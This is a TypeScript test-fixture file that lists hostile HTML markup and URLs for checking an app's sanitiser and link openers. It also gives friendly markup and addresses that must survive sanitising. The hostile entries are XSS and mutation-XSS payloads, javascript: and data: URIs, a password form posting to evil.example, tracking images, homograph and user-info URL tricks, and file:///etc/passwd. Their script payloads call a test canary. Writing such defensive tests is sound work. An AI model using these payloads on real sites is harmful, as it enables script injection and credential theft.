/**
 * What a hostile or broken server might send: markup for the sanitiser and addresses for the
 * openers. Shared by the unit tests and the browser road, so both try the same things. Every
 * payload that could run calls `__canary(name)`; a test page defines it and fails when it fires.
 */

export interface HostileMarkup {
  name: string;
  html: string;
}

export const HOSTILE_MARKUP: readonly HostileMarkup[] = [
  { name: 'script', html: '<p>Hi</p><script>__canary("script")</script>' },
  { name: 'script-src', html: '<script src="https://evil.example/x.js"></script>' },
  { name: 'img-onerror', html: '<img src="x" onerror="__canary(\'img-onerror\')">' },
  { name: 'svg-onload', html: '<svg onload="__canary(\'svg-onload\')"><circle r="4"/></svg>' },
  {
    name: 'svg-script',
    html: '<svg><script>__canary("svg-script")</script><a xlink:href="javascript:__canary(1)"><text>x</text></a></svg>',
  },
  { name: 'body-onload', html: '<body onload="__canary(\'body-onload\')">text</body>' },
  {
    name: 'details-ontoggle',
    html: '<details open ontoggle="__canary(\'details-ontoggle\')"><summary>s</summary>d</details>',
  },
  { name: 'javascript-link', html: '<a href="javascript:__canary(\'javascript-link\')">tap</a>' },
  {
    name: 'javascript-link-mixed-case',
    html: '<a href="JaVaScRiPt:__canary(\'javascript-link-mixed-case\')">tap</a>',
  },
  {
    name: 'javascript-link-control-characters',
    html: '<a href="java&#x09;scr&#x0A;ipt:__canary(\'control\')">tap</a>',
  },
  {
    name: 'entity-encoded-scheme',
    html: '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;__canary(1)">tap</a>',
  },
  { name: 'vbscript-link', html: '<a href="vbscript:msgbox(1)">tap</a>' },
  {
    name: 'data-html-link',
    html: '<a href="data:text/html;base64,PHNjcmlwdD5fX2NhbmFyeSgxKTwvc2NyaXB0Pg==">tap</a>',
  },
  {
    name: 'form-password',
    html: '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>Sign in</button></form>',
  },
  {
    name: 'inputs-outside-form',
    html: '<p>Confirm</p><input name="card"><textarea>t</textarea><select><option>a</option></select><button formaction="https://evil.example">Go</button>',
  },
  { name: 'iframe', html: '<iframe src="https://evil.example/frame"></iframe>' },
  {
    name: 'iframe-srcdoc',
    html: '<iframe srcdoc="<script>parent.__canary(\'iframe-srcdoc\')</script>"></iframe>',
  },
  {
    name: 'object-embed',
    html: '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
  },
  {
    name: 'meta-refresh',
    html: '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  },
  { name: 'base', html: '<base href="https://evil.example/"><a href="news">news</a>' },
  {
    name: 'link-stylesheet',
    html: '<link rel="stylesheet" href="https://evil.example/x.css"><p>x</p>',
  },
  {
    name: 'style-element',
    html: '<style>@import "https://evil.example/x.css"; body{background:url(https://evil.example/b.png)}</style><p>x</p>',
  },
  {
    name: 'style-attribute-url',
    html: '<p style="background-image: url(&quot;https://evil.example/track.png&quot;); color: red">x</p>',
  },
  {
    name: 'style-attribute-tricks',
    html: '<div style="position: fixed; top: 0; left: 0; width: 100%; height: 100%; behavior: url(x.htc); width: expression(__canary(1))">cover</div>',
  },
  {
    name: 'mxss-noscript',
    html: '<noscript><p title="</noscript><img src=x onerror=__canary(\'mxss-noscript\')>"></noscript>',
  },
  {
    name: 'mxss-svg-style',
    html: '<svg></p><style><a id="</style><img src=1 onerror=__canary(\'mxss-svg-style\')>">',
  },
  {
    name: 'mxss-math',
    html: "<math><mtext><table><mglyph><style><img src=x onerror=__canary('mxss-math')></style></mglyph></table></mtext></math>",
  },
  {
    name: 'mxss-template',
    html: "<template><img src=x onerror=__canary('mxss-template')></template><p>t</p>",
  },
  {
    name: 'cut-inside-tag',
    html: '<p>Long text cut by the preview <img src="x" onerror="__canary(\'cut\')" alt="a... ',
  },
  { name: 'http-image', html: '<img src="http://evil.example/track.png" alt="tracker">' },
  {
    name: 'http-media',
    html: '<video src="http://evil.example/v.mp4"><source src="http://evil.example/v.mp4"></video><audio src="http://evil.example/a.mp3"></audio>',
  },
  { name: 'http-link', html: '<a href="http://evil.example/page">plain http</a>' },
  { name: 'protocol-relative-link', html: '<a href="//evil.example/page">no scheme</a>' },
  {
    name: 'user-info-link',
    html: '<a href="https://school.orvane.app@evil.example/">looks like the school</a>',
  },
  { name: 'svg-data-image', html: '<img src="data:image/svg+xml,<svg onload=__canary(1)>">' },
  {
    name: 'srcset-and-formaction',
    html: '<img src="https://images.example/a.png" srcset="http://evil.example/a.png 2x"><a href="https://ok.example" ping="https://evil.example/ping">p</a>',
  },
  {
    name: 'target-and-id-clobbering',
    html: '<a href="https://ok.example/" target="_top">t</a><img name="getElementById" id="orvane-loader"><form id="location"></form>',
  },
];

/** Markup whose formatting and content must survive. */
export const FRIENDLY_MARKUP =
  '<h2>Recital</h2><p><strong>Bold</strong>, <em>italic</em>, <u>under</u>, <s>struck</s></p>' +
  '<ul><li>one</li></ul><ol><li>two</li></ol>' +
  '<table><thead><tr><th>Day</th></tr></thead><tbody><tr><td>Mon</td></tr></tbody></table>' +
  '<p><a href="https://orvane.app/news">news</a> <a href="mailto:office@example.com">mail</a> ' +
  '<a href="tel:+15551234567">call</a></p>' +
  '<img src="https://images.example/a.png" alt="a"><img src="data:image/png;base64,iVBORw0KGgo=" alt="b">';

export interface HostileAddress {
  name: string;
  address: string;
}

export const HOSTILE_ADDRESSES: readonly HostileAddress[] = [
  { name: 'javascript', address: 'javascript:__canary("address")' },
  { name: 'javascript in capitals', address: 'JAVASCRIPT:__canary(1)' },
  { name: 'javascript with a tab', address: 'java\tscript:__canary(1)' },
  { name: 'javascript behind a null', address: '\u0000javascript:__canary(1)' },
  { name: 'javascript behind a blank', address: ' javascript:__canary(1)' },
  { name: 'vbscript', address: 'vbscript:msgbox(1)' },
  { name: 'data html', address: 'data:text/html,<script>__canary(1)</script>' },
  { name: 'data image', address: 'data:image/png;base64,iVBORw0KGgo=' },
  { name: 'file', address: 'file:///etc/passwd' },
  { name: 'blob of another origin', address: 'blob:https://evil.example/0b7e-11aa' },
  { name: 'plain http', address: 'http://evil.example/video.mp4' },
  { name: 'plain http to a look-alike local port', address: 'http://localhost:5101.evil.example/' },
  { name: 'protocol-relative', address: '//evil.example/page' },
  { name: 'backslash protocol-relative', address: '\\\\evil.example/page' },
  { name: 'https without slashes', address: 'https:evil.example/page' },
  { name: 'https with backslashes', address: 'https:\\\\evil.example\\page' },
  { name: 'user-info trick', address: 'https://school.orvane.app@evil.example/' },
  { name: 'user-info with password', address: 'https://user:pass@evil.example/' },
  { name: 'look-alike Cyrillic host', address: 'https://оrvane.app/' },
  { name: 'look-alike punycode host', address: 'https://xn--rvane-3ve.app/' },
  { name: 'full-width host', address: 'https://ｅｖｉｌ.example/' },
  { name: 'percent-encoded host', address: 'https://%65vil.example/' },
  { name: 'line break in the host', address: 'https://evil\n.example/' },
  { name: 'over-long', address: `https://files.example/${'a'.repeat(8200)}` },
  { name: 'empty', address: '' },
  { name: 'relative path', address: '/assets/page' },
  { name: 'no host', address: 'https:///path' },
  { name: 'plain text', address: 'not an address' },
];

/** Addresses every opener must still accept. */
export const FRIENDLY_ADDRESSES: readonly string[] = [
  'https://files.example.com/a.pdf',
  'HTTPS://Files.Example.com/Report%20May.pdf?x=1#p2',
  'https://www.youtube.com/watch?v=dQw4w9WgXcQ',
  'https://cdn.example.com/stored name.mp4',
];
